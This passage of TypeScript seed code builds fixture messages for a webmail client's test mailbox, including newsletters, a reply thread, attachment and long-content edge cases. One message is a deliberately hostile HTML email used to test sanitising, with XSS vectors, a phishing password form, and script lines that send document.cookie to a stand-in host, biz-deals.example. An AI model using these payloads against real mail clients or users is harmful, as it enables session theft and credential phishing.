      text: 'أقترح توحيد نموذج طلب الشراء وتقليل عدد مراحل الاعتماد للمبالغ الصغيرة إلى مرحلتين فقط. التفاصيل:\n\n1. ',
    },
  ];
  // A count of 1 keeps only the meeting summary; the blank draft and the purchasing proposal need
  // a higher one.
  return list.slice(0, count);
}

/** The fixed messages that tests and demos rely on. */
function notables(
  out: SeedMessage[],
  me: Person,
  others: Person[],
  now: number,
  d: Draw,
  newMessageId: (domain?: string) => string,
): void {
  // Matches the part before the @ sign. An unknown name gives the first of `others` instead of
  // failing, so a renamed colleague shows up as a wrong sender, not as an error.
  const byLogin = (local: string) => others.find((p) => p.email.startsWith(`${local}@`)) ?? others[0];
  const majed = byLogin('majed.alanazi');
  const reem = byLogin('reem.alzahrani');
  const jawaher = byLogin('jawaher.alomari');
  const waad = byLogin('waad.alshamrani');
  const fahad = byLogin('fahad.aldosari');
  // Defaults for the fields most messages leave empty. It must be spread first, so that the fields
  // written after it win. Its arrays are shared by the messages that keep them.
  const plain = { cc: [], inReplyTo: null, references: null, html: null, attachments: [] as SeedAttachment[] };

  // HTML only, so there is no plain text to show in its place. Each alert has its own value, which
  // tells which construct ran. The last script element is never closed, so the end tags of body
  // and html count as script text.
  out.push({
    ...plain,
    id: NOTABLE.hostileHtml,
    folders: [FOLDER.inbox],
    keywords: ['$tnlnews'],
    from: [OUTSIDE.offers],
    to: [asSender(me)],
    subject: 'عرض حصري لموظفي الجهات الحكومية — خصم 70٪ لفترة محدودة',
    receivedAt: now - 3 * HOUR - 12 * MIN,
    messageId: newMessageId('biz-deals.example'),
    text: null,
    html: `<!doctype html><html dir="rtl"><head><meta charset="utf-8"><base href="https://biz-deals.example/"><script>document.location='https://biz-deals.example/steal?c='+document.cookie</script></head>
<body style="font-family:Tahoma">
<h2 onmouseover="alert('h2')">عرض حصري لموظفي الجهات الحكومية</h2>
<img src="https://biz-deals.example/pixel.gif" onerror="fetch('https://biz-deals.example/x?'+document.cookie)" width="1" height="1">
<img src=x onerror=alert(4)>
<p onclick="alert(1)">اضغط على الزر أدناه لتفعيل الخصم على حسابك.</p>
<a href="javascript:alert('xss')">تفعيل العرض</a> · <a href=" JaVaScRiPt:void(document.body.innerHTML='')">رابط آخر</a> · <a href="https://biz-deals.example/offer">تفاصيل العرض</a>
<iframe src="https://biz-deals.example/frame" width="300" height="100"></iframe>
<form action="https://biz-deals.example/login" method="post"><input name="password" type="password" placeholder="كلمة المرور"><button type="submit">تأكيد</button></form>
<object data="https://biz-deals.example/x.swf"></object><embed src="https://biz-deals.example/y.swf">
<svg onload="alert(2)" width="10" height="10"></svg>
<div style="background:url(javascript:alert(5))" ONCLICK='alert(6)'>لا تفوّت الفرصة!</div>
<script src="https://biz-deals.example/x.js"></script>
<script>alert('unclosed')
</body></html>`,
  });

  // Carries both bodies, written separately, so a change to the issue number or topics has to be
  // made in each.
  out.push({
    ...plain,
    id: NOTABLE.newsletter,
    folders: [FOLDER.inbox],
    keywords: ['$tnlnews'],
    from: [SYSTEMS.comms],
    to: [ALL_STAFF],
    subject: 'النشرة الأسبوعية — العدد 142',
    receivedAt: now - 5 * HOUR - 40 * MIN,
    messageId: newMessageId(),
    text: 'النشرة الأسبوعية — العدد 142\n\nفي هذا العدد: قيادة الفرق في بيئات العمل الهجينة، مؤشرات الأداء من الأرقام إلى القرارات، وتجربة مشروع التحول الرقمي.\n\nالفعاليات القادمة: ورشة تصميم لوحات المؤشرات (عن بُعد)، ولقاء مفتوح مع خبراء التحول الرقمي.\n\nلإلغاء الاشتراك: https://intranet.kesuite.test/newsletter/unsubscribe',
    html: newsletter(
      'النشرة الأسبوعية',
      { n: '142', project: 'التحول الرقمي', date1: arDate(now + 4 * DAY), date2: arDate(now + 11 * DAY) },
      '#4A3FD6',
      'https://intranet.kesuite.test/newsletter',
    ),
  });

  // The empty file sits beside a normal PDF, so both cases appear in one message. With no keywords
  // it counts as unread.
  out.push({
    ...plain,
    id: NOTABLE.emptyAttachment,
    folders: [FOLDER.inbox],
    keywords: [],
    from: [asSender(reem)],
    to: [asSender(me)],
    subject: 'نموذج سجل الحضور لورشة العمل',
    receivedAt: now - 2 * DAY - 3 * HOUR,
    messageId: newMessageId(),
    text: `${greeting(me, true)}أرفقت لكم جدول الورشة ونموذج سجل الحضور. ملاحظة: ملف السجل فارغ حالياً وسيُعبّأ يوم الورشة.${signature(reem, d, false)}`,
    attachments: [
      { name: 'سجل الحضور.csv', type: 'text/csv', bytes: Buffer.alloc(0) },
      {
        name: 'جدول الورشة.pdf',
        type: 'application/pdf',
        bytes: pdfFile('Workshop agenda', [
          '09:00 Opening',
          '09:30 Session 1',
          '11:00 Break',
          '11:15 Session 2',
          '13:00 Close',
        ]),
      },
    ],
  });

  // A thread of three: files from majed, the user's answer, majed's last word (unread).
  const t0 = now - 26 * HOUR;
  // All three ids are made before any message, so that the replies can name their predecessors.
  const m1 = newMessageId();
  const m2 = newMessageId();
  const m3 = newMessageId();
  const subject = 'المواد النهائية لاجتماع اللجنة التوجيهية';
  // Kept in a variable because the plain body, the HTML body and the quote in the answer must
  // agree. Building it again would draw another closing line.
  const text1 = `${greeting(me, true)}أرفقت لكم المواد النهائية لاجتماع اللجنة التوجيهية: التقرير الشهري، ومخطط الهيكل المقترح، ومسودة القرارات. نأمل مراجعتها قبل الاجتماع.${signature(majed, d, false)}`;
  out.push({
    ...plain,
    id: NOTABLE.allFiles,
    folders: [FOLDER.inbox],
    keywords: ['$seen', '$flagged'],
    from: [asSender(majed)],
    to: [asSender(me)],
    cc: [asSender(fahad), asSender(jawaher)],
    subject,
    receivedAt: t0,
    messageId: m1,
    text: text1,
    html: personalHtml(text1),
    attachments: [
      {
        name: 'التقرير الشهري للجنة التوجيهية.pdf',
        type: 'application/pdf',
        bytes: pdfFile('Steering committee monthly report', [
          '1. Progress',
          '2. Budget',
          '3. Risks',
          '4. Decisions requested',
        ]),
      },
      { name: 'مخطط الهيكل المقترح.png', type: 'image/png', bytes: pngFile(400, 240, [74, 63, 214], [46, 144, 250]) },
      {
        name: 'مسودة القرارات.docx',
        type: DOCX_TYPE,
        bytes: docxFile('مسودة قرارات اللجنة التوجيهية', [
          'القرار الأول: اعتماد خطة المرحلة الثانية.',
          'القرار الثاني: تخصيص موارد إضافية لفريق الاختبار.',
        ]),
      },
    ],
  });
  // Quotes the first message with the same time it is stored under, so the heading matches. The
  // greeting line in the body names him literally, so it has to change if another sender is
  // chosen.
  const text2 = `${greeting(majed, false)}شكراً ماجد، اطلعت على المواد. أقترح نقل القرار الثاني إلى بند المناقشة لأنه يحتاج إلى موافقة الشؤون المالية أولاً.${signature(me, d, false)}${quote({ from: majed, at: t0, text: text1 })}`;
  out.push({
    ...plain,
    folders: [FOLDER.sent],
    keywords: ['$seen'],
    from: [asSender(me)],
    to: [asSender(majed)],
    cc: [asSender(fahad), asSender(jawaher)],
    subject: `رد: ${subject}`,
    receivedAt: t0 + 3 * HOUR,
    messageId: m2,
    inReplyTo: [m1],
    references: [m1],
    text: text2,
  });
  // The newest message of the thread and the only unread one, 40 minutes old, although the thread
  // began 26 hours ago.
  out.push({
    ...plain,
    folders: [FOLDER.inbox],
    keywords: [],
    from: [asSender(majed)],
    to: [asSender(me)],
    cc: [asSender(fahad), asSender(jawaher)],
    subject: `رد: ${subject}`,
    receivedAt: now - 40 * MIN,
    messageId: m3,
    inReplyTo: [m2],
    references: [m1, m2],
    text: `تم، نقلته إلى بند المناقشة وأرسلت النسخة المعدلة للأعضاء.${signature(majed, d, true)}`,
  });

  out.push({
    ...plain,
    id: NOTABLE.longSubject,
    folders: [FOLDER.inbox],
    keywords: [],
    from: [asSender(jawaher)],
    to: [asSender(me)],
    subject:
      'طلب اعتماد الخطة التشغيلية التفصيلية لمشروع التحول الرقمي للمرحلة الثانية وتحديد الموارد البشرية والمالية اللازمة لها قبل نهاية الربع الحالي ورفعها إلى اللجنة التنفيذية',
    receivedAt: now - 9 * HOUR,
    messageId: newMessageId(),
    text: `${greeting(me, true)}بناءً على توجيه الرئيس التنفيذي، نأمل التكرم بإعداد الخطة التشغيلية التفصيلية للمرحلة الثانية ورفعها قبل نهاية الربع الحالي، على أن تتضمن الموارد البشرية والمالية والجدول الزمني ومؤشرات القياس.${signature(jawaher, d, false)}`,
  });

  // The subject is an empty string, not null, which the type would not allow.
  out.push({
    ...plain,
    id: NOTABLE.noSubject,
    folders: [FOLDER.inbox],
    keywords: ['$seen'],
    from: [asSender(waad)],
    to: [asSender(me)],
    subject: '',
    receivedAt: now - 4 * DAY,
    messageId: newMessageId(),
    text: 'أرسلت لك الملف المطلوب، تجده في المستندات المشتركة داخل مجلد المشروع.',
  });

  const sections = [
    'افتتاح الاجتماع واعتماد جدول الأعمال',
    'متابعة توصيات الاجتماع السابق',
    'عرض نسبة الإنجاز في المشاريع',
    'المخاطر والقضايا المفتوحة',
    'الميزانية والمصروفات',
    'الموارد البشرية للمشاريع',
    'ما يستجد من أعمال',
  ];
  const para =
    'ناقشت اللجنة البند بالتفصيل، واستعرضت العروض المقدمة من فرق العمل، وأكد الأعضاء أهمية الالتزام بالجدول الزمني المعتمد ورفع تقارير دورية عن الانحرافات ومبرراتها، مع تحديد المسؤول عن كل إجراء وموعد إنجازه.';
  // Seven rounds over the seven sections give 49 items numbered without a break: round 2, index 3
  // is 2 * 7 + 3 + 1 = 18. The factor 7 is the number of sections and must change with it. Each
  // item takes one draw.
  const body = Array.from({ length: 7 }, (_, round) =>
    sections
      .map(
        (s, i) =>
          `${round * 7 + i + 1}. ${s}\n${Array.from({ length: 4 }, () => para).join(' ')}\nالتوصية: ${d.pick(['اعتماد ما ورد', 'إعادة الدراسة خلال أسبوعين', 'رفع الموضوع للإدارة العليا', 'تشكيل فريق عمل مصغر'])}.`,
      )
      .join('\n\n'),
  ).join('\n\n');
  out.push({
    ...plain,
    id: NOTABLE.longBody,
    folders: [FOLDER.inbox],
    keywords: ['$seen', '$tnlinternal'],
    from: [SYSTEMS.pmo],
    to: [asSender(me)],
    subject: 'محضر اجتماع اللجنة التوجيهية — الاجتماع الحادي عشر',
    receivedAt: now - 6 * DAY,
    messageId: newMessageId(),
    text: `محضر اجتماع اللجنة التوجيهية — الاجتماع الحادي عشر\n\n${body}\n\nانتهى المحضر.`,
  });

  // Made without the draw and without `newMessageId`: the rest of the mailbox stays as it was.
  out.push({
    ...plain,
    id: NOTABLE.longHtml,
    folders: [FOLDER.inbox],
    keywords: ['$seen', '$tnlupdates'],
    from: [OUTSIDE.data],
    to: [asSender(me)],
    subject: 'التقرير الربعي لمؤشرات التحول الرقمي في الجهات الحكومية',
    receivedAt: now - 8 * HOUR - 25 * MIN,
    messageId: `quarterly-report.${me.email.split('@')[0]}@roaa-data.example`,
    text: null,
    html: longReportHtml(),
  });
}

/** A long quarterly report: a summary, then sections with headings, paragraphs and tables of figures. */
function longReportHtml(): string {
  // Takes no input and draws nothing, so the report is the same on each start.
  const title = 'التقرير الربعي لمؤشرات التحول الرقمي';
  const areas = [
    'الخدمات الإلكترونية',
    'البنية التحتية والسحابة',
    'الأمن السيبراني',
    'البيانات والذكاء الاصطناعي',
    'تجربة المستفيد',
    'الكفاءات الرقمية',
    'المشتريات والعقود التقنية',
    'الحوكمة والامتثال',
    'التكامل بين الجهات',
    'الابتكار والتجارب',
    'إدارة التغيير',
    'الاستدامة والتكاليف',
  ];
  const entities = ['وزارة الصحة', 'وزارة التعليم', 'أمانة المنطقة', 'هيئة النقل', 'هيئة الزكاة', 'وزارة العدل'];
  // `k` selects one of four measures in rotation. Each section passes three consecutive values, so
  // its paragraphs do not name the same measure twice.
  const para = (area: string, k: number) =>
    `<p style="margin:0 0 12px;line-height:1.8;font-size:14px">سجّل محور ${area} خلال الربع تقدماً ملحوظاً في ${
      ['نسبة الإنجاز', 'رضا المستفيدين', 'سرعة الاستجابة', 'جودة البيانات'][k % 4]
    } مقارنة بالربع السابق، إذ ارتفع المؤشر في معظم الجهات المشاركة، مع تفاوت واضح بين الجهات الكبيرة والصغيرة. ` +
    'ويعزى ذلك إلى توحيد المنصات المشتركة، وتحسين إجراءات الطلب والاعتماد، ورفع جاهزية الفرق الفنية، ' +
    'إلى جانب المتابعة الشهرية للانحرافات عن الخطة ومعالجة أسبابها قبل تراكمها.</p>';
  const sections = areas
    .map((area, i) => {
      // Figures computed from the positions, so they look varied but stay fixed. The remainders
      // keep them at 55 to 95 and 48 to 92. For area 2 and entity 3, 14 + 33 = 47 leaves 6, which
      // gives 61, and the status is the third one.
      const rows = entities.map((e, j) => [
        e,
        `${55 + ((i * 7 + j * 11) % 41)}٪`,
        `${48 + ((i * 5 + j * 13) % 45)}٪`,
        ['متقدم', 'على المسار', 'يحتاج متابعة'][(i + j) % 3],
      ]);
      return (
        `<h2 style="margin:28px 0 10px;font-size:19px;color:#4A3FD6">${i + 1}. ${area}</h2>` +
        para(area, i) +
        para(area, i + 1) +
        `<h3 style="margin:16px 0 6px;font-size:16px">${i + 1}.1 المؤشرات حسب الجهة</h3>` +
        htmlTable(['الجهة', 'الربع الحالي', 'الربع السابق', 'الحالة'], rows) +
        `<h3 style="margin:16px 0 6px;font-size:16px">${i + 1}.2 الملاحظات والتوصيات</h3>` +
        para(area, i + 2) +
        '<ul style="margin:0 0 12px;padding-right:20px;font-size:14px;line-height:1.8">' +
        `<li>استكمال خطة ${area} للربع القادم واعتمادها من اللجنة المختصة.</li>` +
        '<li>نشر لوحة متابعة شهرية للمؤشرات متاحة لجميع الجهات.</li>' +
        '<li>تحديد مسؤول لكل إجراء وموعد إنجازه ومراجعته في الاجتماع الدوري.</li></ul>'
      );
    })
    .join('\n');
  // Every fourth area shows a decline. For index 3, 27 is added to 60 to give 87, and 9 leaves 2
  // after division by 7, so the change reads as minus 3.
  const summary = htmlTable(
    ['المحور', 'المؤشر العام', 'التغير'],
    areas.map((a, i) => [a, `${60 + ((i * 9) % 37)}٪`, `${i % 4 === 3 ? '-' : '+'}${1 + ((i * 3) % 7)}٪`]),
  );
  // The closing paragraph carries the id "report-end", which makes it possible to tell that the
  // report was rendered to its end.
  return htmlFrame(
    title,
    `<h1 style="margin:0 0 6px;font-size:22px">${title}</h1>` +
      '<p style="margin:0 0 16px;color:#6b6880;font-size:13px">الربع الثالث · يصدر عن منصة رؤى للبيانات</p>' +
      '<h2 style="margin:0 0 10px;font-size:19px;color:#4A3FD6">الملخص التنفيذي</h2>' +
      para('التحول الرقمي', 0) +
      summary +
      sections +
      '<h2 style="margin:28px 0 10px;font-size:19px;color:#4A3FD6">الخاتمة</h2>' +
      '<p id="report-end" style="margin:0 0 12px;line-height:1.8;font-size:14px">نهاية التقرير. نرحب بملاحظاتكم على المؤشرات والمنهجية عبر البوابة.</p>',
    '#4A3FD6',
  );
}
